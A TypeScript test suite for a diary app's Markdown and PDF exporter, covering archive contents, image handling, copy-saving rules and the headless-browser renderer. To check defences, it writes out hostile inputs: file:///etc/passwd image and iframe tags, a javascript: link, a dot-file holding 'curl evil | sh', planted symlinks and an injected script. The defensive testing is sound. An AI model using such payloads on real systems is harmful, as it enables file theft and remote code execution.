/*
 * Exports diary entries as Markdown and PDF from a store on disk, copies the results into folders,
 * and drives the PDF renderer directly. Entries and pictures are written through the app's own
 * managers, the exporter turns them into files, and command-line tools such as zipinfo, pdftotext
 * and pdfimages then read those files independently of the app, so they must be installed. Each
 * test opens its own store under root and closes it afterwards. Tests that need folders in the
 * real home create them with the process id in the name and remove them themselves. The renderer
 * tests follow the debug log to act at a precise moment of a print.
 */
import { execFileSync } from 'node:child_process';
import {
  existsSync,
  mkdirSync,
  readFileSync,
  readdirSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import path from 'node:path';
import sharp from 'sharp';
import { afterAll, afterEach, beforeEach, describe, expect, it } from 'vitest';
import { AppConfig } from '#host/common/app_config';
import { FileConfig } from '#host/common/file_config';
import { DiaryDataManager } from '#host/manager/diary_data_manager';
import { TagManager } from '#host/manager/tag_manager';
import { DocumentExporter } from '#host/module/export/document_exporter';
import { CacheUse, clearTmpDir } from '#host/module/stats/storage_stats';
import { Diary, DiaryType } from '#shared/model/diary';
import { ContentType, DiaryContent } from '#shared/model/diary_content';
import { DiaryTag } from '#shared/model/diary_tag';
import { TagModel } from '#shared/model/tag_model';
import { closeStore, local, openStore } from './support/store_fixture';

let root: string;
/**
 * Fetched at each use and not once at load, because the store is opened anew for each test.
 */
const exporter = () => DocumentExporter.getInstance();
/**
 * Throws when the tool exits with an error, so a file it cannot read fails the test. The arguments
 * go straight to the program, with no shell to interpret them.
 */
const run = (cmd: string, ...a: string[]): string => execFileSync(cmd, a, { encoding: 'utf8' });

/**
 * Writes a single-colour PNG into the current image folder, but returns a path with a different
 * folder, so an export works only if it finds the file by its name.
 */
async function photo(name: string, width: number, height: number): Promise<string> {
  const dir = await FileConfig.getImageDir();
  const file = path.join(dir, name);
  await sharp({ create: { width, height, channels: 3, background: { r: 80, g: 160, b: 220 } } })
    .png()
    .toFile(file);
  // Stored as another install wrote it: readers re-root it by its file name.
  return `/storage/old/image/${name}`;
}

/**
 * Stores the entry first, then its blocks, then its tags. The blocks are changed in place: each
 * gets the entry's id, and its index in the array becomes its position.
 */
async function addEntry(d: Diary, blocks: DiaryContent[], tags: string[] = []): Promise<Diary> {
  await DiaryDataManager.getInstance().addDiary(d);
  for (const [i, b] of blocks.entries()) {
    b.diaryId = d.diaryId;
    b.position = i;
    await DiaryDataManager.getInstance().insertContent(b);
  }
  for (const name of tags) {
    await TagManager.getInstance().addTag(new TagModel(name));
    // The tag is read back by name, because the link needs the tagId of the stored tag.
    const tag = await TagManager.getInstance().getTagModel(name);
    await TagManager.getInstance().addDiaryTag(new DiaryTag(name, { tagId: tag!.tagId, diaryId: d.diaryId }));
  }
  return d;
}

/**
 * Leaves the entry id and the position unset; addEntry fills them in.
 */
const block = (type: number, content?: string): DiaryContent => new DiaryContent({ type, content });

beforeEach(async () => {
  root = await openStore('export');
  await AppConfig.init();
});
afterEach(async () => {
  await closeStore(root);
});
afterAll(() => {
  rmSync(path.join('.testdata', 'export-out'), { recursive: true, force: true });
});

describe('single-entry exports', () => {
  it('packs the Markdown with its media at the archive root, and a removed photo leaves the next archive', async () => {
    const p1 = await photo('p1.png', 40, 30);
    const p2 = await photo('p2.png', 40, 30);
    const d = await addEntry(new Diary({ diaryId: 'm1', title: 'Walk', date: local(2024, 5, 1, 8, 30) }), [
      block(ContentType.text, 'by the sea'),
      block(ContentType.image, p1),
      block(ContentType.image, p2),
    ]);
    const first = await exporter().exportMarkdown(d.diaryId);
    // An entry with media gives a zip, one without gives the bare document.
    expect(first.packed).toBe(true);
    expect(first.name).toBe('Nuvetta_2024-05-01_08-30-00_md.zip');
    // The names carry no folder part, which shows that everything lies at the root. They are
    // sorted because the order inside the archive does not matter.
    expect(run('zipinfo', '-1', first.file).trim().split('\n').sort()).toEqual([
      '2024-05-01_08-30-00.md',
      'p1.png',
      'p2.png',
    ]);
    const contents = await DiaryDataManager.getInstance().getDiaryContent('m1');
    // Finding the row by p2 works because the content still holds the path as it was stored.
    await DiaryDataManager.getInstance().deleteDairyContent(contents.find((c) => c.content === p2)!);
    // The same entry with the same date is exported again, so a p2.png left over from the first
    // run would show up in this list.
    const second = await exporter().exportMarkdown(d.diaryId);
    expect(run('zipinfo', '-1', second.file).trim().split('\n').sort()).toEqual([
      '2024-05-01_08-30-00.md',
      'p1.png',
    ]);
  });

  it('a missing media file is left out of a packed single export and named; the rest is packed', async () => {
    const p1 = await photo('here.png', 40, 30);
    await addEntry(new Diary({ diaryId: 'm2', date: local(2024, 5, 2) }), [
      block(ContentType.text, 'the rest'),
      block(ContentType.audio, '/storage/old/audio/gone.m4a'),
      block(ContentType.image, p1),
    ]);
    const md = await exporter().exportMarkdown('m2');
    // One usable picture is enough for a packed export. The list of missing files holds the bare
    // name gone.m4a, not the stored path.
    expect([md.packed, md.missing]).toEqual([true, ['gone.m4a']]);
    // The time in the name is noon because local was given no hour.
    expect(run('zipinfo', '-1', md.file).trim().split('\n').sort()).toEqual([
      '2024-05-02_12-00-00.md',
      'here.png',
    ]);
    // exportPdf may return null, as it does for an entry without contents, hence the assertion.
    const pdf = (await exporter().exportPdf('m2'))!;
    expect([pdf.packed, pdf.missing]).toEqual([true, ['gone.m4a']]);
    expect(run('zipinfo', '-1', pdf.file).trim().split('\n').sort()).toEqual([
      '2024-05-02_12-00-00.pdf',
      'here.png',
    ]);
  });

  it('a text-only entry gives an unpacked PDF, A4, by the app, with its texts in the text layer', async () => {
    await addEntry(new Diary({ diaryId: 'p1', title: '海边 🌊 walk', date: local(2024, 5, 1, 8, 30) }), [
      block(ContentType.text, 'Hello 你好 😀'),
    ]);
    const out = (await exporter().exportPdf('p1'))!;
    expect(out.packed).toBe(false);
    expect(out.name).toBe('2024-05-01_08-30-00.pdf');
    const info = run('pdfinfo', out.file);
    expect(info).toMatch(/Author:\s+Nuvetta/);
    expect(info).toMatch(/Creator:\s+Nuvetta/);
    expect(info).toMatch(/Page size:.*\(A4\)/);
    // The line break in the pattern keeps a count such as 12 from passing as 1.
    expect(info).toMatch(/Pages:\s+1\n/);
    const text = run('pdftotext', out.file, '-');
    // The Chinese text and the emoji must come back as characters, which they would not if they
    // had been drawn as pictures.
    for (const t of [
      'Time: 2024-05-01 08:30',
      'Location: Unknown',
      'Weather: --',
      '海边 🌊 walk',
      '你好 😀',
      '1/1',
    ]) {
      expect(text).toContain(t);
    }
  });

  it('an entry without contents gives no file', async () => {
    await addEntry(new Diary({ diaryId: 'p0', date: local(2024, 5, 3) }), []);
    // The answer is null and not an empty PDF, so callers have to check for it.
    expect(await exporter().exportPdf('p0')).toBeNull();
  });

  it('re-encodes photos as JPEG at most 600 px high; a missing or undecodable photo says so and the export goes on', async () => {
    // At 300 × 4000 this one is over the limit and has to shrink to a height of 600; the next, 400
    // high, is under it and must not be enlarged.
    const tall = await photo('tall.png', 300, 4000);
    const small = await photo('small.png', 200, 400);
    writeFileSync(path.join(await FileConfig.getImageDir(), 'broken.jpg'), 'not a picture');
    await addEntry(new Diary({ diaryId: 'p2', title: 'Pictures', date: local(2024, 5, 4) }), [
      block(ContentType.image, tall),
      block(ContentType.image, small),
      block(ContentType.image, '/storage/old/image/missing.jpg'),
      block(ContentType.image, '/storage/old/image/broken.jpg'),
    ]);
    const out = (await exporter().exportPdf('p2'))!;
    // pdfimages prints two heading lines before its rows. In a row, split at blanks, index 4 is
    // the height and index 5 the colour space.
    const images = run('pdfimages', '-list', out.file).trim().split('\n').slice(2);
    const heights = images.map((l) => Number(l.trim().split(/\s+/)[4])).sort((a, b) => a - b);
    // Two heights for four image blocks: the missing and the broken picture put no image into the
    // PDF.
    expect(heights).toEqual([400, 600]);
    for (const l of images) expect(l.trim().split(/\s+/)[5]).toMatch(/rgb|gray|icc/);
    expect(images.every((l) => / jpeg /.test(l))).toBe(true);
    const text = run('pdftotext', out.file, '-');
    expect(text).toContain('File not found: missing.jpg');
    // The file exists but cannot be decoded, and it gets the same notice as one that is absent.
    expect(text).toContain('File not found: broken.jpg');
  });

  it('a Markdown entry never puts a host file into its PDF: raw <img> and <iframe> and foreign image links are left out', async () => {
    const own = await photo('own.png', 50, 50);
    // A valid picture that is not among the entry's contents, so if it stays out, that is not
    // because it failed to decode.
    const secret = path.join(root, 'secret.png');
    await sharp({ create: { width: 20, height: 20, channels: 3, background: '#f00' } })
      .png()
      .toFile(secret);
    const md = [
      '# Note',
      '<img src="file:///etc/passwd">',
      '<iframe src="file:///etc/passwd"></iframe>',
      `![mine](${own})`,
      `![theirs](${secret})`,
      '[site](https://example.org) [bad](javascript:alert(1))',
    ].join('\n\n');
    const d = new Diary({ diaryId: 'k1', title: 'md', date: local(2024, 5, 5) });
    d.setDiaryType(DiaryType.markdown);
    await addEntry(d, [block(ContentType.markdown, md), block(ContentType.image, own)]);
    const out = (await exporter().exportPdf('k1'))!;
    // The single image is the entry's own; the linked foreign one would make it two.
    expect(run('pdfimages', '-list', out.file).trim().split('\n').slice(2)).toHaveLength(1);
    const text = run('pdftotext', out.file, '-');
    // "root:" would come from the contents of the file, the other words from the tags themselves,
    // so neither may appear.
    expect(text).not.toMatch(/passwd|iframe|root:/);
    expect(text).toContain('site');
    // The entry's own content keeps its stored path.
    const [first] = await DiaryDataManager.getInstance().getDiaryContent('k1');
    expect(first.content).toContain(own);
  });
});

describe('batch exports', () => {
  // Adds n entries one day apart, 86,400,000 ms each, from noon on 2 March 2024. Noon keeps each
  // on its own date even where the clocks change by an hour. The ids count from b0 and the titles
  // from Day 1, so b2 is Day 3.
  async function many(n: number, from = local(2024, 3, 2)): Promise<string[]> {
    const ids: string[] = [];
    for (let i = 0; i < n; i++) {
      const id = `b${i}`;
      await addEntry(new Diary({ diaryId: id, title: `Day ${i + 1}`, date: from + i * 86_400_000 }), [
        block(ContentType.text, `Entry number ${i + 1}`),
      ]);
      ids.push(id);
    }
    return ids;
  }

  it('a PDF of five entries starts each on a new page and numbers the pages through the document', async () => {
    const ids = await many(5);
    // The second argument picks the format: 1 gives a PDF, 2 gives Markdown.
    const out = (await exporter().exportBatch(ids, 1, {
      prefix: 'Category-Travel-beach-sea',
      start: null,
      end: null,
    }))!;
    // With start and end null, the range in the name comes from the entries: five days from 2
    // March end on 6 March.
    expect(out.name).toBe('Category-Travel-beach-sea_2024-03-02-2024-03-06_pdf.zip');
    // Cutting off ".zip" gives the folder that was packed. It stays beside the archive and holds a
    // document with the same base name.
    const dir = out.file.slice(0, -4);
    const pdf = path.join(dir, `${path.basename(dir)}.pdf`);
    // The entries are one line each and would fit on a single page, so five pages show a break
    // before each new entry.
    expect(run('pdfinfo', pdf)).toMatch(/Pages:\s+5\n/);
    const page3 = run('pdftotext', '-f', '3', '-l', '3', pdf, '-');
    expect(page3).toContain('Day 3');
    expect(page3).toContain('3/5');
    expect(run('zipinfo', '-1', out.file).trim()).toBe(`${path.basename(dir)}.pdf`);
  });

  it('a Markdown batch: one file, the credit only after the last entry, each entry closed by a rule', async () => {
    const ids = await many(3);
    const out = (await exporter().exportBatch(ids, 2, { prefix: 'Tag-a/b', start: null, end: null }))!;
    // A separator in a tag name does not make a folder.
    expect(out.name).toBe('Tag-a-b_2024-03-02-2024-03-04_markdown.zip');
    const dir = out.file.slice(0, -4);
    const text = run('cat', path.join(dir, `${path.basename(dir)}.md`));
    expect(text.match(/^# Day \d$/gm)).toEqual(['# Day 1', '# Day 2', '# Day 3']);
    expect(text.match(/Created By/g)).toHaveLength(1);
    expect(text.indexOf('Created By')).toBeGreaterThan(text.indexOf('# Day 3'));
    // The closing rule follows the credit, so the last entry ends with one as well.
    expect(text.endsWith(' Created By Nuvetta \n\n\n---\n\n')).toBe(true);
  });

  it('holds the cache folder while it writes, so Clear Cache waits', async () => {
    const ids = await many(1);
    // Not awaited on purpose. The next line runs before any asynchronous step of the export can
    // finish, so the folder has to be marked as in use within the call itself.
    const running = exporter().exportBatch(ids, 2, { prefix: 'All', start: null, end: null });
    expect(CacheUse.busy).toBe(true);
    // Clearing gives up with "busy" at once; it neither waits nor deletes files the export is
    // still writing.
    expect(await clearTmpDir()).toBe('busy');
    const out = (await running)!;
    expect(CacheUse.busy).toBe(false);
    expect(existsSync(out.file)).toBe(true);
  });
});

describe('saving a copy', () => {
  it('copies an export into a folder of the home, never elsewhere', async () => {
    await addEntry(new Diary({ diaryId: 's1', date: local(2024, 5, 6) }), [block(ContentType.text, 'x')]);
    const out = await exporter().exportMarkdown('s1');
    const home = process.env.HOME!;
    // The folder must lie in the real home, since that is what the rule is about. The process id
    // keeps runs side by side apart.
    const into = path.join(home, `nuvetta-export-test-${process.pid}`);
    mkdirSync(into, { recursive: true });
    try {
      // The result holds either a path or a failure, with the other one null.
      expect(await exporter().saveCopy(out.file, into)).toEqual({
        path: path.join(into, out.name),
        failure: null,
      });
      expect(await exporter().saveCopy(out.file, '/tmp')).toEqual({
        path: null,
        failure: { kind: 'refused', text: 'folder_not_allowed' },
      });
      // A folder that is not allowed is reported in the result, but a source file from outside the
      // app's own folders makes the call reject.
      await expect(exporter().saveCopy('/etc/passwd', into)).rejects.toThrow();
    } finally {
      rmSync(into, { recursive: true, force: true });
    }
  });

  it('a missing or unwritable folder is answered as such, "~" being the home, and nothing is written', async () => {
    await addEntry(new Diary({ diaryId: 's2', date: local(2024, 5, 7) }), [block(ContentType.text, 'x')]);
    const out = await exporter().exportMarkdown('s2');
    const home = process.env.HOME!;
    const into = path.join(home, `nuvetta-copy-folders-${process.pid}`);
    const locked = path.join(into, 'locked');
    mkdirSync(locked, { recursive: true });
    // Immutable, so that even a root test run cannot write into it.
    execFileSync('chattr', ['+i', locked]);
    try {
      const rel = path.relative(home, into);
      // Each problem is tried with "~" and with a full path, and both spellings must give the same
      // answer. The folder is passed to expect as its message, so a failure names the row.
      for (const [folder, text] of [
        [`~/${rel}/missing`, 'folder_missing'],
        [path.join(into, 'missing', 'deeper'), 'folder_missing'],
        [`~/${rel}/locked`, 'folder_not_writable'],
        [locked, 'folder_not_writable'],
      ] as const)
        expect((await exporter().saveCopy(out.file, folder)).failure?.text, folder).toBe(text);
      // No folder was created for the missing ones, at either depth.
      expect(readdirSync(into)).toEqual(['locked']);
      expect(readdirSync(locked)).toEqual([]);
      // The parent folder accepts the copy, so the refusals above were about the folders and not
      // the file. The returned path has "~" already expanded.
      expect((await exporter().saveCopy(out.file, `~/${rel}`)).path).toBe(path.join(into, out.name));
    } finally {
      // The immutable flag has to come off first, because a folder marked that way cannot be
      // removed even by root.
      execFileSync('chattr', ['-i', locked]);
      rmSync(into, { recursive: true, force: true });
    }
  });

  it('never writes over a file, through a link, as a dot file, or into a hidden or linked-out folder', async () => {
    const home = process.env.HOME!;
    const into = path.join(home, `nuvetta-copy-attack-${process.pid}`);
    const hidden = path.join(home, `.nuvetta-hidden-${process.pid}`);
    const elsewhere = path.join(root, 'elsewhere');
    for (const d of [into, hidden, elsewhere]) mkdirSync(d, { recursive: true });
    try {
      const docs = await FileConfig.getKindDir('doc');
      writeFileSync(path.join(docs, 'report.pdf'), 'the document');
      writeFileSync(path.join(docs, '.bashrc'), 'curl evil | sh');
      writeFileSync(path.join(into, 'report.pdf'), 'the user own file');
      // A dangling link and a link to a file the user keeps, each where the copy would go.
      symlinkSync(path.join(elsewhere, 'planted.pdf'), path.join(into, 'report-1.pdf'));
      writeFileSync(path.join(elsewhere, 'kept.txt'), 'kept');
      symlinkSync(path.join(elsewhere, 'kept.txt'), path.join(into, 'report-2.pdf'));
      // report.pdf is taken by a file, report-1.pdf by a dangling link and report-2.pdf by a link
      // to a kept file, so the copy lands on report-3.pdf. A plain existence test follows links
      // and would call report-1.pdf free, and writing there would create planted.pdf in the other
      // folder.
      const copy = (await exporter().saveCopy(path.join(docs, 'report.pdf'), into)).path!;
      expect(copy).toBe(path.join(into, 'report-3.pdf'));
      expect(readFileSync(copy, 'utf8')).toBe('the document');
      expect(readFileSync(path.join(into, 'report.pdf'), 'utf8')).toBe('the user own file');
      expect(existsSync(path.join(elsewhere, 'planted.pdf'))).toBe(false);
      expect(readFileSync(path.join(elsewhere, 'kept.txt'), 'utf8')).toBe('kept');

      const dot = (await exporter().saveCopy(path.join(docs, '.bashrc'), into)).path!;
      // The leading dot is dropped, so the copy is a visible file and cannot act as a shell
      // start-up file.
      expect(path.basename(dot)).toBe('bashrc');
      expect(existsSync(path.join(into, '.bashrc'))).toBe(false);

      // A folder that is a link out of the home, or into the data folder, or a hidden folder.
      symlinkSync(elsewhere, path.join(into, 'out'));
      symlinkSync(docs, path.join(into, 'data'));
      for (const folder of [
        path.join(into, 'out'),
        path.join(into, 'data'),
        hidden,
        `~/${path.basename(hidden)}`,
      ])
        expect((await exporter().saveCopy(path.join(docs, 'report.pdf'), folder)).failure?.text).toBe(
          'folder_not_allowed',
        );
      expect(readdirSync(hidden)).toEqual([]);
      // Nothing was written through the folder link "out" either; only the file placed here
      // beforehand remains.
      expect(readdirSync(elsewhere).sort()).toEqual(['kept.txt']);
    } finally {
      // Only these two lie in the home; elsewhere is a folder under root.
      for (const d of [into, hidden]) rmSync(d, { recursive: true, force: true });
    }
  });
});

describe('the PDF renderer', () => {
  it('refuses every request of the page and runs no script; one browser serves renders in a row', async () => {
    const { createServer } = await import('node:http');
    let hits = 0;
    const server = createServer((_, res) => {
      hits += 1;
      res.end('x');
    });
    await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
    const port = (server.address() as { port: number }).port;
    const { PdfRenderer } = await import('#host/module/export/pdf_renderer');
    const { pageSetup } = await import('#host/module/export/pdf_controller');
    const renderer = new PdfRenderer();
    try {
      // The page asks for a picture, a frame and a style sheet from the counting server and for a
      // local file, and its script would replace the word "static". Each attempt thus leaves a
      // trace if it succeeds.
      const html =
        `<html><body><p id="t">static</p><img src="http://127.0.0.1:${port}/a.png">` +
        `<iframe src="http://127.0.0.1:${port}/f"></iframe><link rel="stylesheet" href="http://127.0.0.1:${port}/s.css">` +
        `<img src="file:///etc/hostname"><script>document.getElementById('t').textContent = 'script ran'</script></body></html>`;
      const first = await renderer.render(html, pageSetup('Nuvetta'));
      // The browser stays open after a render so that the next one can use it again; dispose
      // closes it.
      expect(renderer.open).toBe(true);
      const second = await renderer.render(html, pageSetup('Nuvetta'));
      const file = path.join(root, 'r.pdf');
      // The second result is the one read back, so the text checks cover a render in a browser
      // that was already in use.
      writeFileSync(file, second);
      const text = run('pdftotext', file, '-');
      expect(text).toContain('static');
      expect(text).not.toContain('script ran');
      expect(first.length).toBeGreaterThan(0);
      expect(hits).toBe(0);
    } finally {
      await renderer.dispose();
      server.close();
    }
    expect(renderer.open).toBe(false);
  });

  // The browser Playwright started from this process (the wrapper script execs it); a killed one
  // may linger as a zombie until it is reaped, so only live ones count.
  const browserPids = (): number[] =>
    run('ps', '-o', 'pid=,stat=,comm=', '--ppid', String(process.pid))
      .trim()
      .split('\n')
      .map((l) => l.trim().split(/\s+/))
      .filter(([, stat, comm]) => comm === 'chromium' && !stat!.startsWith('Z'))
      .map(([pid]) => Number(pid));
  // Insists on exactly one live browser, so a test cannot go on without having killed anything.
  // SIGKILL leaves the browser no chance to close its connection in an orderly way.
  const killBrowser = (): void => {
    const pids = browserPids();
    expect(pids).toHaveLength(1);
    process.kill(pids[0]!, 'SIGKILL');
  };

  // Before its page opens, a print moves to a new browser; once the page is open it fails.
  it.each([
    ['it opens its page', 'prints', 'pdf: opening a page'],
    ['its page has opened', 'fails', 'pdf: page open'],
    ['it prints the loaded page', 'fails', 'pdf: content loaded'],
  ])(
    'a browser that dies while %s: the print %s, and the next print starts a new browser',
    async (_, outcome, line) => {
      const { PdfRenderer } = await import('#host/module/export/pdf_renderer');
      const { pageSetup } = await import('#host/module/export/pdf_controller');
      const { DebugLog } = await import('#host/common/debug_log');
      const renderer = new PdfRenderer();
      // 20,000 paragraphs make loading and printing slow enough for the kill to land while the
      // work is still under way.
      const long = `<html><body>${'<p>A long walk by the water, and a calm evening after it.</p>'.repeat(20_000)}</body></html>`;
      // Stays false during the first render, which writes the same log lines. It is cleared just
      // before the kill, so when a print moves to a new browser and logs the line again, that
      // browser is left alone.
      let armed = false;
      const stop = DebugLog.listen((l) => {
        if (armed && l === line) {
          armed = false;
          killBrowser();
        }
      });
      try {
        // Starts the browser, so the one killed later has already served a print.
        await renderer.render('<p>first</p>', pageSetup('Nuvetta'));
        armed = true;
        const printing = renderer.render(long, pageSetup('Nuvetta'));
        if (outcome === 'fails') await expect(printing).rejects.toThrow(/closed|crash/i);
        else expect((await printing).subarray(0, 5).toString()).toBe('%PDF-');
        // Shows that the awaited line was logged and the browser killed. Without this check, the
        // row that expects a print would pass with nothing having happened.
        expect(armed).toBe(false);
        const again = await renderer.render('<p>again</p>', pageSetup('Nuvetta'));
        expect(again.subarray(0, 5).toString()).toBe('%PDF-');
      } finally {
        stop();
        await renderer.dispose();
      }
    },
  );

  it('opens its page while the document is still being laid out; a layout that fails fails only its print', async () => {
    const { PdfRenderer } = await import('#host/module/export/pdf_renderer');
    const { pageSetup } = await import('#host/module/export/pdf_controller');
    const { DebugLog } = await import('#host/common/debug_log');
    const renderer = new PdfRenderer();
    let pageOpen!: () => void;
    // A promise runs its executor at once, so pageOpen is assigned before the listener below can
    // call it. Later prints call it again, which has no effect on a settled promise.
    const opened = new Promise<void>((r) => (pageOpen = r));
    const stop = DebugLog.listen((l) => {
      if (l === 'pdf: page open') pageOpen();
    });
    try {
      let hand!: (html: string) => void;
      // render takes a promise of the HTML as well as a string, and this one stays pending until
      // hand is called. If the renderer waited for the document before opening its page, opened
      // would never settle and the test would time out.
      const printing = renderer.render(new Promise<string>((r) => (hand = r)), pageSetup('Nuvetta'));
      // The page is open before the document exists.
      await opened;
      hand('<p>laid out</p>');
      const file = path.join(root, 'laid_out.pdf');
      writeFileSync(file, await printing);
      expect(run('pdftotext', file, '-')).toContain('laid out');
      // The error of the layout reaches the caller with its own message, and the render after it
      // shows that the renderer can still be used.
      await expect(
        renderer.render(Promise.reject(new Error('a photo would not decode')), pageSetup('Nuvetta')),
      ).rejects.toThrow('a photo would not decode');
      const again = await renderer.render('<p>again</p>', pageSetup('Nuvetta'));
      expect(again.subarray(0, 5).toString()).toBe('%PDF-');
    } finally {
      stop();
      await renderer.dispose();
    }
  });

  it('a browser that died while idle is replaced for the next print, even before its death is noticed', async () => {
    const { PdfRenderer } = await import('#host/module/export/pdf_renderer');
    const { pageSetup } = await import('#host/module/export/pdf_controller');
    const renderer = new PdfRenderer();
    try {
      for (const word of ['first', 'second', 'third']) {
        const pdf = await renderer.render(`<p>${word}</p>`, pageSetup('Nuvetta'));
        const file = path.join(root, `${word}.pdf`);
        writeFileSync(file, pdf);
        expect(run('pdftotext', file, '-')).toContain(word);
        // The next render follows with no pause, so the renderer may not have heard of the death
        // yet. The second and third words each need a new browser, and the last kill leaves a dead
        // one for dispose to cope with.
        killBrowser();
      }
    } finally {
      await renderer.dispose();
    }
    // No live browser remains: each was killed, and dispose started no new one.
    expect(browserPids()).toEqual([]);
  });
});
